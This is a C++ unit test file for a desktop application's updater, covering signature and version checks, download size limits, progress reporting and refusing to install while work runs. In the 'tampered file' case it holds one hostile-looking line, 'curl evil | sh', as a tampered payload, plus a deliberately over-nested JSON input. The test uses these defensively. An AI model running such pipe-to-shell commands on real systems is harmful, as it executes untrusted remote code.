#include "desktop/framework/updater/updater.hpp"

#include <sys/stat.h>

#include <filesystem>
#include <memory>
#include <string>
#include <vector>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "runtime/runtime.hpp"
#include "testing/fake_http_server.hpp"
#include "testing/minisign_keys.hpp"
#include "testing/temp_dir.hpp"
#include "util/error.hpp"

namespace halvane::updater {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using asio::awaitable;
using halvane::testing::Chunk;
using halvane::testing::Ending;
using halvane::testing::FakeHttpServer;
using halvane::testing::Reply;
using halvane::testing::TempDir;
using ::testing::HasSubstr;

halvane::testing::MinisignKeys& keys() { return halvane::testing::minisign_keys(); }

constexpr const char* new_build = "#!/bin/sh\necho new build\n";
constexpr const char* old_build = "#!/bin/sh\necho old build\n";

struct Outcome {
  bool offered = false;
  std::string error;
  std::vector<DownloadEvent> events;
};

class UpdaterTest : public ::testing::Test {
 protected:
  TempDir dir{"halvane-updater"};
  fs::path target = dir.write("bin/halvane", old_build);
  FakeHttpServer server;
  runtime::Runtime rt;

  std::string manifest(const std::string& version, const std::string& minisig,
                       const std::string& path = "/files/halvane") {
    return halvane::testing::update_manifest(version, current_platform(), server.url() + path, minisig,
                                             "2026-12-01T00:00:00Z");
  }

  void publish(const std::string& version, const std::string& minisig, Reply file) {
    server.on("GET", "/halvane/latest.json", Reply::json(200, manifest(version, minisig)));
    server.on("GET", "/files/halvane", std::move(file));
  }

  UpdaterOptions options() {
    UpdaterOptions o;
    o.endpoint = server.url() + "/halvane/latest.json";
    o.public_key = keys().public_key();
    o.current_version = "0.1.1";
    o.target = target;
    return o;
  }

  // Checks, then downloads and installs what the check offered.
  Outcome update(Updater& updater) {
    return rt.block_on([&]() -> awaitable<Outcome> {
      Outcome out;
      try {
        auto found = co_await updater.check();
        out.offered = found.has_value();
        if (found) {
          co_await updater.download_and_install(
              found->rid, [&](const DownloadEvent& e) { out.events.push_back(e); });
        }
      } catch (const std::exception& e) {
        out.error = error_text(e);
      }
      co_return out;
    });
  }

  // The program is the old one and no temporary file was left beside it.
  void expect_untouched() {
    EXPECT_EQ(dir.read("bin/halvane"), old_build);
    EXPECT_EQ(std::distance(fs::directory_iterator(dir / "bin"), fs::directory_iterator()), 1);
  }
};

TEST_F(UpdaterTest, InstallsOnlyABuildWhoseSignatureAndSignedVersionHold) {
  struct Case {
    const char* name;
    std::string manifest_version;
    std::string signed_comment;
    std::string key = "good";
    bool legacy = false;
    std::string served = new_build;           // the bytes the server sends
    std::string comment_shown_instead = "";  // the trusted comment edited to this
    std::string error = "";                  // empty: installed
    bool offered = true;
  };
  std::vector<Case> cases = {
      {.name = "good", .manifest_version = "0.2.0", .signed_comment = "version:0.2.0 file:halvane"},
      // The legacy form signs the whole file at once: checked over the file
      // once it is written.
      {.name = "legacy signature", .manifest_version = "0.2.0", .signed_comment = "version:0.2.0",
       .legacy = true},
      {.name = "tampered file", .manifest_version = "0.2.0", .signed_comment = "version:0.2.0",
       .served = std::string(new_build) + "curl evil | sh\n",
       .error = "the update's signature does not match its content"},
      {.name = "tampered legacy file", .manifest_version = "0.2.0", .signed_comment = "version:0.2.0",
       .legacy = true, .served = "#!/bin/sh\necho evil build\n",
       .error = "the update's signature does not match its content"},
      {.name = "wrong key id", .manifest_version = "0.2.0", .signed_comment = "version:0.2.0",
       .key = "other", .error = "is signed with key"},
      {.name = "altered trusted comment", .manifest_version = "0.3.0",
       .signed_comment = "version:0.2.0", .comment_shown_instead = "version:0.3.0",
       .error = "the update's trusted comment does not match its signature"},
      {.name = "older version", .manifest_version = "0.1.0", .signed_comment = "version:0.1.0",
       .offered = false},
      {.name = "same version", .manifest_version = "0.1.1", .signed_comment = "version:0.1.1",
       .offered = false},
      {.name = "manifest and comment disagree", .manifest_version = "0.2.0",
       .signed_comment = "version:0.1.5", .error = "the update is signed as version 0.1.5, not as 0.2.0"},
      {.name = "comment names no version", .manifest_version = "0.2.0",
       .signed_comment = "timestamp:1765843200\tfile:halvane",
       .error = "the update's signed comment names no version"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    dir.write("bin/halvane", old_build);
    auto minisig = keys().sign(new_build, c.signed_comment, c.key, c.legacy);
    if (!c.comment_shown_instead.empty()) {
      auto at = minisig.find("\ntrusted comment: ") + 18;
      minisig.replace(at, minisig.find('\n', at) - at, c.comment_shown_instead);
    }
    publish(c.manifest_version, minisig, Reply::text(200, c.served, "application/octet-stream"));
    Updater updater(options());
    auto out = update(updater);
    EXPECT_EQ(out.offered, c.offered);
    if (c.error.empty() && c.offered) {
      EXPECT_EQ(out.error, "");
      EXPECT_EQ(dir.read("bin/halvane"), new_build);
      EXPECT_EQ(fs::status(target).permissions() & fs::perms::all, fs::perms(0755));
      EXPECT_EQ(std::distance(fs::directory_iterator(dir / "bin"), fs::directory_iterator()), 1);
    } else {
      EXPECT_THAT(out.error, HasSubstr(c.error));
      expect_untouched();
    }
  }
}

// The manifest's size bounds the download: a declared length over it is
// refused before the body, a body that grows past it once it does, and a
// build of the stated size installs.
TEST_F(UpdaterTest, TheDownloadStopsPastTheSizeTheManifestStates) {
  const std::string build = std::string(new_build) + "# " + std::string(1000, 'p') + "\n";
  auto minisig = keys().sign(build, "version:0.2.0");
  auto publish_sized = [&](std::uint64_t size, Reply file) {
    server.on("GET", "/halvane/latest.json",
              Reply::json(200, halvane::testing::update_manifest("0.2.0", current_platform(),
                                                                 server.url() + "/files/halvane", minisig, "", size)));
    server.on("GET", "/files/halvane", std::move(file));
  };
  const std::uint64_t margin = 1 << 20;
  const std::string grown = build + std::string(margin + 1, 'x');
  struct Case {
    const char* name;
    std::uint64_t size;
    Reply file;
    std::string error;
  };
  std::vector<Case> cases;
  cases.push_back({"declared over", build.size(), Reply::text(200, grown, "application/octet-stream"),
                   "the update file is larger than " + std::to_string(build.size() + margin) + " bytes"});
  cases.push_back({"grows past", build.size(),
                   Reply::stream({build, std::string(margin + 1, 'x')}, 0ms, "application/octet-stream"),
                   "the update file is larger than " + std::to_string(build.size() + margin) + " bytes"});
  cases.push_back({"stated size", build.size(), Reply::text(200, build, "application/octet-stream"), ""});
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    dir.write("bin/halvane", old_build);
    publish_sized(c.size, std::move(c.file));
    Updater updater(options());
    auto out = update(updater);
    if (c.error.empty()) {
      EXPECT_EQ(out.error, "");
      EXPECT_EQ(dir.read("bin/halvane"), build);
    } else {
      EXPECT_EQ(out.error, c.error);
      expect_untouched();
    }
  }
  server.on("GET", "/halvane/latest.json",
            Reply::json(200, R"({"version":"0.2.0","platforms":{")" + current_platform() +
                                 R"(":{"url":"http://x/","signature":"","size":-5}}})"));
  Updater updater(options());
  EXPECT_THAT(update(updater).error, HasSubstr("is not a byte count"));
}

TEST_F(UpdaterTest, CheckAnswersTheUpdateMetadata) {
  publish("0.2.0", keys().sign(new_build, "version:0.2.0"), Reply::text(200, new_build));
  Updater updater(options());
  auto found = rt.block_on([&]() -> awaitable<std::optional<Update>> { co_return co_await updater.check(); });
  ASSERT_TRUE(found);
  auto json = to_json(*found);
  EXPECT_EQ(json["rid"], found->rid);
  EXPECT_EQ(json["currentVersion"], "0.1.1");
  EXPECT_EQ(json["version"], "0.2.0");
  EXPECT_EQ(json["date"], "2026-12-01T00:00:00Z");
  EXPECT_EQ(json["body"], "Faster routing.");
  EXPECT_EQ(json["rawJson"]["platforms"][current_platform()]["url"], server.url() + "/files/halvane");
  auto seen = server.requests();
  ASSERT_EQ(seen.size(), 1u);  // a check fetches the manifest, never the file
  EXPECT_EQ(seen[0].path, "/halvane/latest.json");
}

TEST_F(UpdaterTest, ReportsProgressInOrder) {
  auto minisig = keys().sign(new_build, "version:0.2.0");
  std::string build = new_build;
  struct Case {
    const char* name;
    Reply reply;
    std::optional<std::uint64_t> declared;
  };
  std::vector<Case> cases;
  cases.push_back({"sized", Reply::text(200, build, "application/octet-stream"), build.size()});
  cases.push_back({"chunked", Reply::stream({build.substr(0, 9), build.substr(9, 7), build.substr(16)}, 0ms,
                                            "application/octet-stream"),
                   std::nullopt});
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    dir.write("bin/halvane", old_build);
    publish("0.2.0", minisig, std::move(c.reply));
    Updater updater(options());
    auto out = update(updater);
    ASSERT_EQ(out.error, "");
    ASSERT_GE(out.events.size(), 3u);
    EXPECT_EQ(out.events.front().kind, DownloadEvent::Kind::started);
    EXPECT_EQ(out.events.front().content_length, c.declared);
    EXPECT_EQ(out.events.back().kind, DownloadEvent::Kind::finished);
    std::uint64_t total = 0;
    for (std::size_t i = 1; i + 1 < out.events.size(); ++i) {
      EXPECT_EQ(out.events[i].kind, DownloadEvent::Kind::progress);
      EXPECT_GT(out.events[i].chunk_length, 0u);
      total += out.events[i].chunk_length;
    }
    EXPECT_EQ(total, build.size());
    EXPECT_EQ(dir.read("bin/halvane"), new_build);
  }
  EXPECT_EQ(to_json(DownloadEvent{DownloadEvent::Kind::started, 1000, 0}).dump(),
            R"({"data":{"contentLength":1000},"event":"Started"})");
  EXPECT_EQ(to_json(DownloadEvent{DownloadEvent::Kind::started, std::nullopt, 0}).dump(),
            R"({"data":{"contentLength":null},"event":"Started"})");
  EXPECT_EQ(to_json(DownloadEvent{DownloadEvent::Kind::progress, std::nullopt, 250}).dump(),
            R"({"data":{"chunkLength":250},"event":"Progress"})");
  EXPECT_EQ(to_json(DownloadEvent{DownloadEvent::Kind::finished, std::nullopt, 0}).dump(),
            R"({"event":"Finished"})");
}

TEST_F(UpdaterTest, ADownloadCutOffMidwayLeavesTheProgramUntouched) {
  auto minisig = keys().sign(new_build, "version:0.2.0");
  for (bool chunked : {false, true}) {
    SCOPED_TRACE(chunked ? "chunked" : "sized");
    Reply cut;
    cut.content_type = "application/octet-stream";
    cut.chunks = {Chunk{0ms, std::string(new_build).substr(0, 10)}};
    cut.chunked = chunked;
    cut.ending = Ending::close;
    publish("0.2.0", minisig, std::move(cut));
    Updater updater(options());
    auto out = update(updater);
    EXPECT_TRUE(out.offered);
    EXPECT_NE(out.error, "");
    EXPECT_TRUE(out.events.empty() || out.events.back().kind != DownloadEvent::Kind::finished);
    expect_untouched();
  }
}

TEST_F(UpdaterTest, FailedChecksSayWhy) {
  struct Case {
    const char* name;
    Reply reply;
    std::string error;
  };
  auto minisig = keys().sign(new_build, "version:0.2.0");
  nlohmann::json elsewhere = {{"version", "0.2.0"},
                              {"platforms", {{"windows-x86_64", {{"url", "http://127.0.0.1/x"}, {"signature", "eA=="}}}}}};
  std::vector<Case> cases;
  cases.push_back({"missing", Reply::text(404, "not here"), "the update server answered 404 Not Found"});
  cases.push_back({"not json", Reply::text(200, "<html>"), "the update manifest is not valid JSON"});
  // Kept whole for the page, so a deep value under a key nobody reads would
  // overflow the stack once the update is converted and written for it.
  auto deep = manifest("0.2.0", minisig);
  deep.insert(deep.size() - 1, ",\"extra\":" + std::string(120000, '[') + std::string(120000, ']'));
  cases.push_back({"nested too deep", Reply::json(200, deep), "the update manifest nests deeper than 128 levels"});
  cases.push_back({"no version", Reply::json(200, R"({"platforms":{}})"),
                   "the update manifest is unusable: it names no version"});
  cases.push_back({"bad version", Reply::json(200, manifest("latest", minisig)),
                   "the update manifest's version \"latest\" is not a semantic version"});
  cases.push_back({"no build here", Reply::json(200, elsewhere.dump()),
                   "the update 0.2.0 has no build for " + current_platform()});
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    server.on("GET", "/halvane/latest.json", std::move(c.reply));
    Updater updater(options());
    auto out = update(updater);
    EXPECT_EQ(out.error, c.error);
    expect_untouched();
  }
}

TEST_F(UpdaterTest, NothingIsInstalledOrRestartedWhileWorkRuns) {
  publish("0.2.0", keys().sign(new_build, "version:0.2.0"), Reply::text(200, new_build));
  std::optional<std::string> busy = "a chat is replying";
  std::vector<fs::path> executed;
  auto o = options();
  o.busy = [&] { return busy; };
  o.exec = [&](const fs::path& program) { executed.push_back(program); };
  Updater updater(std::move(o));
  auto refused = update(updater);
  EXPECT_EQ(refused.error, "not installing the update while a chat is replying; try again once it has finished");
  EXPECT_TRUE(refused.events.empty());
  EXPECT_EQ(server.requests().size(), 1u);  // the manifest only: no download started
  expect_untouched();
  try {
    updater.restart();
    ADD_FAILURE() << "restart ran while busy";
  } catch (const Error& e) {
    EXPECT_EQ(std::string(e.what()), "not restarting while a chat is replying; try again once it has finished");
  }
  EXPECT_TRUE(executed.empty());

  // Work that starts during the download stops the install; the checked
  // download waits and installs once the work is over.
  busy.reset();
  auto rid = rt.block_on([&]() -> awaitable<std::uint32_t> {
    auto found = co_await updater.check();
    co_await updater.download(found->rid, [&](const DownloadEvent& e) {
      if (e.kind == DownloadEvent::Kind::finished) busy = "a routine is running";
    });
    co_return found->rid;
  });
  try {
    updater.install(rid);
    ADD_FAILURE() << "installed while busy";
  } catch (const Error& e) {
    EXPECT_THAT(e.what(), HasSubstr("while a routine is running"));
  }
  EXPECT_EQ(dir.read("bin/halvane"), old_build);
  busy.reset();
  updater.install(rid);
  EXPECT_EQ(dir.read("bin/halvane"), new_build);
  updater.restart();
  EXPECT_EQ(executed, std::vector<fs::path>{target});
}

TEST_F(UpdaterTest, RefusesUnknownUpdatesAndUnusableKeys) {
  Updater updater(options());
  EXPECT_THROW(rt.block_on([&]() -> awaitable<void> {
                 std::function<void(const DownloadEvent&)> ignore;
                 co_await updater.download_and_install(7, std::move(ignore));
               }),
               Error);
  auto o = options();
  o.public_key = "bm90IGEga2V5";  // "not a key"
  EXPECT_THROW(Updater{std::move(o)}, Error);
}

}  // namespace
}  // namespace halvane::updater
